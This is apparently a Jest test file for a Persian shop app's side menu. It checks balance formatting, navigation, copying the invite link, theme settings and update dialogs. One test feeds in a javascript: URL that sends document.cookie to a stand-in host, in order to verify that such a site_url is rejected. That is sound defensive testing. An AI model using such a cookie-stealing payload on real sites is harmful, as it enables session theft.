import { fireEvent, waitFor } from 'expo-router/testing-library';
import { Animated, Text } from 'react-native';

import { HomeDataToken } from '@/shop/homeData';
import { AppFactsToken } from '@/core/appFacts';
import { currentMessage } from '@/ui/messages';
import { ThemeSettingToken } from '@/core/ThemeSetting';
import type { JsonMap } from '@/core/read';
import { SessionToken } from '@/service/Session';
import { act, fail, ok, renderScreens, screen, type RouteTable } from '@/testing/screenHarness';

import { SideMenu } from './SideMenu';
import { SideMenuTexts as T } from './sideMenuRules';

/**
 * The balance reappears grouped and in Persian digits, 125000 as ۱۲۵٬۰۰۰ تومان, and the referral
 * code ends the copied link.
 */
const USER = { display_name: 'سارا رضایی', mobile: '09121234567', wallet_balance: 125000, referral_code: 'SARA7' };
/**
 * The address ends in two slashes and the pages stand in an order the menu does not keep; the link
 * and sorting cases rely on both.
 */
const HOME = {
  site_url: 'https://molvarin.test//',
  pages: [
    { kind: 'privacy', title: 'حریم خصوصی', url: 'https://molvarin.test/pages/privacy' },
    { kind: 'about', title: 'درباره ما', url: 'https://molvarin.test/pages/about' },
    { kind: 'blog', title: 'وبلاگ', url: 'https://molvarin.test/blog' },
  ],
  contact: { whatsapp_url: '', instagram_url: 'https://instagram.com/molvarin' },
};

function open({ user = USER as JsonMap | null, home = HOME as JsonMap | null, table = {} as RouteTable } = {}) {
  const onClose = jest.fn();
  const harness = renderScreens(
    {
      index: () => <SideMenu onClose={onClose} />,
      'home/wallet': () => <Text>wallet page</Text>,
      'home/codes': () => <Text>codes page</Text>,
    },
    '/',
    table,
    {
      container: (c) => {
        if (user) c.get(SessionToken).applyUser(user);
        c.get(HomeDataToken).record = home;
        c.get(AppFactsToken).appVersion = '1.4.2';
        c.get(AppFactsToken).buildNumber = 7;
      },
    },
  );
  return { ...harness, onClose };
}

describe('side menu', () => {
  it('shows the balance and leads to the wallet', async () => {
    const { onClose } = open();
    expect(screen.getByTestId('menu-wallet-balance')).toHaveTextContent('۱۲۵٬۰۰۰ تومان');
    // The accessible name is the title, a Persian comma and the spoken balance, so this lookup
    // also proves that the amount is announced.
    fireEvent.press(screen.getByRole('button', { name: `${T.wallet}، ۱۲۵٬۰۰۰ تومان` }));
    expect(onClose).toHaveBeenCalled();
    expect(await screen.findByText('wallet page')).toBeTruthy();
  });

  it('the account group leads to the discount codes, right under the wallet', async () => {
    const { onClose } = open();
    const order = screen.getAllByRole('button').map((b) => b.props.testID as string);
    expect(order.indexOf('menu-codes')).toBe(order.indexOf('menu-wallet') + 1);
    fireEvent.press(screen.getByRole('button', { name: 'کدهای تخفیف من' }));
    expect(onClose).toHaveBeenCalled();
    expect(await screen.findByText('codes page')).toBeTruthy();
  });

  it.each([
    ['no balance at all', { display_name: 'x' }],
    ['a balance that is no number', { display_name: 'x', wallet_balance: 'n/a', referral_code: '' }],
  ])('a user with %s and no referral code: zero toman, no invite entry', (_, user) => {
    // A missing balance and an unreadable one must both come out as zero, and the code must be
    // read as null, because the menu draws the invite entry for any other value.
    open({ user });
    expect(screen.getByTestId('menu-wallet-balance')).toHaveTextContent('۰ تومان');
    expect(screen.queryByRole('button', { name: T.invite })).toBeNull();
  });

  it('the invite link goes to the clipboard with one slash before "?ref="', async () => {
    const { platform, onClose } = open();
    fireEvent.press(screen.getByRole('button', { name: T.invite }));
    // The message follows a completed clipboard write, so once it shows, the list of copies is
    // ready to be compared.
    await waitFor(() => expect(currentMessage()).toBe(T.inviteCopied));
    expect(platform.clipboard.copies).toEqual(['https://molvarin.test/?ref=SARA7']);
    expect(onClose).toHaveBeenCalled();
  });

  it('a "site_url" that would run script is not copied: the link is built on the service address', async () => {
    // Only the address differs from HOME; the code is still SARA7, so the expected link changes in
    // its base alone.
    const { platform } = open({ home: { ...HOME, site_url: 'javascript:fetch("//x.test?"+document.cookie)//' } });
    fireEvent.press(screen.getByRole('button', { name: T.invite }));
    await waitFor(() => expect(currentMessage()).toBe(T.inviteCopied));
    expect(platform.clipboard.copies).toEqual(['http://shop.test/?ref=SARA7']);
  });

  it('information pages open sorted with support inserted; pages and support open outside', async () => {
    const { platform } = open();
    expect(screen.queryByTestId('menu-info-pages')).toBeNull();
    fireEvent.press(screen.getByRole('button', { name: T.infoAndSupport }));
    // The pattern matches both kinds of row in tree order. These rows have no spoken value, so
    // their label is the bare title.
    const titles = screen.getAllByTestId(/^menu-(page|support)$/).map((n) => n.props.accessibilityLabel);
    // Privacy, about, blog go in; about, support, privacy, blog come out.
    expect(titles).toEqual(['درباره ما', T.support, 'حریم خصوصی', 'وبلاگ']);
    fireEvent.press(screen.getByRole('button', { name: 'حریم خصوصی' }));
    fireEvent.press(screen.getByRole('button', { name: T.support }));
    // An empty WhatsApp address falls through to Instagram.
    await waitFor(() =>
      expect(platform.links.opened).toEqual(['https://molvarin.test/pages/privacy', 'https://instagram.com/molvarin']),
    );
  });

  it.each([
    ['no contact at all', { contact: 'none' }, true, T.noContact],
    ['a contact that does not open', { contact: { whatsapp_url: 'https://wa.me/98912' } }, false, T.notOpened],
  ])('support with %s says so', async (_, home, opens, message) => {
    const { platform } = open({ home });
    // Opening would succeed in the first row, so its message can come only from the missing
    // address; in the second row an address exists and the opening itself fails.
    platform.links.opens = opens;
    fireEvent.press(screen.getByRole('button', { name: T.infoAndSupport }));
    // With no pages the group holds the support entry alone.
    expect(screen.getAllByTestId(/^menu-(page|support)$/)).toHaveLength(1);
    fireEvent.press(screen.getByRole('button', { name: T.support }));
    await waitFor(() => expect(currentMessage()).toBe(message));
  });

  it('a menu closed while its switch slides stops the slide', async () => {
    const timing = jest.spyOn(Animated, 'timing');
    try {
      const { container, rendered } = open();
      await act(async () => {
        await container.get(ThemeSettingToken).selectTheme('dark');
      });
      // Other animations may use the same function, so the slide is picked out by its target of 1,
      // the dark end, and its JavaScript driver.
      const at = timing.mock.calls.findIndex((c) => c[1].toValue === 1 && c[1].useNativeDriver === false);
      // Results are kept at the same index as calls, so this is the very animation the switch
      // started.
      const stop = jest.spyOn(timing.mock.results[at].value as Animated.CompositeAnimation, 'stop');
      rendered.unmount();
      expect(stop).toHaveBeenCalled();
    } finally {
      // Restored even when an expectation fails, so that the following cases run with an unspied
      // timing function.
      timing.mockRestore();
    }
  });

  it('the appearance switch and the entry select dark and light, and the choice is stored', async () => {
    const { container, platform } = open();
    const setting = container.get(ThemeSettingToken);
    // Light is chosen explicitly, so the first press has a known starting point.
    await act(async () => {
      await setting.selectTheme('light');
    });
    // Looked up anew on each call, so every expectation reads the props of the latest render.
    const toggle = () => screen.getByRole('switch', { name: T.darkMode });
    expect(toggle().props.accessibilityState).toEqual({ checked: false });
    fireEvent.press(toggle());
    expect(setting.mode).toBe('dark');
    expect(toggle().props.accessibilityState).toEqual({ checked: true });
    // The mode changes at once but the write to storage is asynchronous, hence the wait.
    await waitFor(async () => expect(await platform.secureStore.getItem('mv_theme')).toBe('dark'));
    fireEvent.press(screen.getByRole('button', { name: T.appearance }));
    expect(setting.mode).toBe('light');
    await waitFor(async () => expect(await platform.secureStore.getItem('mv_theme')).toBe('light'));
  });

  it('"مطابق تنظیمات گوشی" goes back to the phone\'s setting; unticked, what is drawn becomes the choice', async () => {
    const { container, platform } = open();
    const setting = container.get(ThemeSettingToken);
    await act(async () => {
      await setting.selectTheme('dark');
    });
    const follow = () => screen.getByRole('checkbox', { name: 'مطابق تنظیمات گوشی' });
    expect(follow().props.accessibilityState).toEqual({ checked: false });
    fireEvent.press(follow());
    expect(setting.mode).toBe('system');
    expect(follow().props.accessibilityState).toEqual({ checked: true });
    await waitFor(async () => expect(await platform.secureStore.getItem('mv_theme')).toBe('system'));
    // The phone is light under Jest: unticking keeps light, now as the user's own choice.
    fireEvent.press(follow());
    expect(setting.mode).toBe('light');
    await waitFor(async () => expect(await platform.secureStore.getItem('mv_theme')).toBe('light'));
    // Choosing dark by the switch leaves the phone's setting too.
    fireEvent.press(follow());
    fireEvent.press(screen.getByRole('switch', { name: 'حالت تاریک' }));
    expect([setting.mode, follow().props.accessibilityState.checked]).toEqual(['dark', false]);
  });

  it.each([
    ['no answer', fail(503, 'unavailable', 'سرویس در دسترس نیست.'), 'update-error', T.noConnection],
    ['up to date', ok({ update_available: false }), 'update-up-to-date', 'آخرین نسخه (۱.۴.۲) روی گوشی شما نصب است.'],
    [
      'a new version',
      ok({ update_available: true, latest_version: '1.5.0' }),
      'update-dialog',
      'نسخهٔ جدید اپ آماده است.',
    ],
  ])('update check with %s', async (_, reply, dialog, text) => {
    const { service } = open({ table: { 'GET version': reply } });
    expect(screen.getByTestId('menu-update')).toHaveTextContent(/نسخهٔ ۱\.۴\.۲/);
    fireEvent.press(screen.getByRole('button', { name: `${T.checkUpdate}، نسخهٔ ۱.۴.۲` }));
    expect(await screen.findByTestId(dialog)).toBeTruthy();
    expect(screen.getByText(text)).toBeTruthy();
    await waitFor(() => expect(screen.queryByText(T.checking)).toBeNull());
    // The numeric build number 7 travels as query text, not the displayed version.
    expect(service.calls('GET version')[0].query).toEqual({ build: '7' });
  });

  it('a forced update from the menu cannot be put off', async () => {
    open({ table: { 'GET version': ok({ update_available: true, force_update: true }) } });
    fireEvent.press(screen.getByRole('button', { name: `${T.checkUpdate}، نسخهٔ ۱.۴.۲` }));
    expect(await screen.findByTestId('update-dialog')).toBeTruthy();
    // Checked after the dialog has appeared, so the absence means the dialog was drawn without
    // that button.
    expect(screen.queryByTestId('update-later')).toBeNull();
  });

  it('sign-out closes the menu and asks first', async () => {
    const { onClose } = open();
    fireEvent.press(screen.getByRole('button', { name: T.signOut }));
    // No wait is needed: the entry calls the close callback synchronously, before it asks for
    // confirmation.
    expect(onClose).toHaveBeenCalled();
    expect(await screen.findByTestId('sign-out-dialog')).toBeTruthy();
  });
});
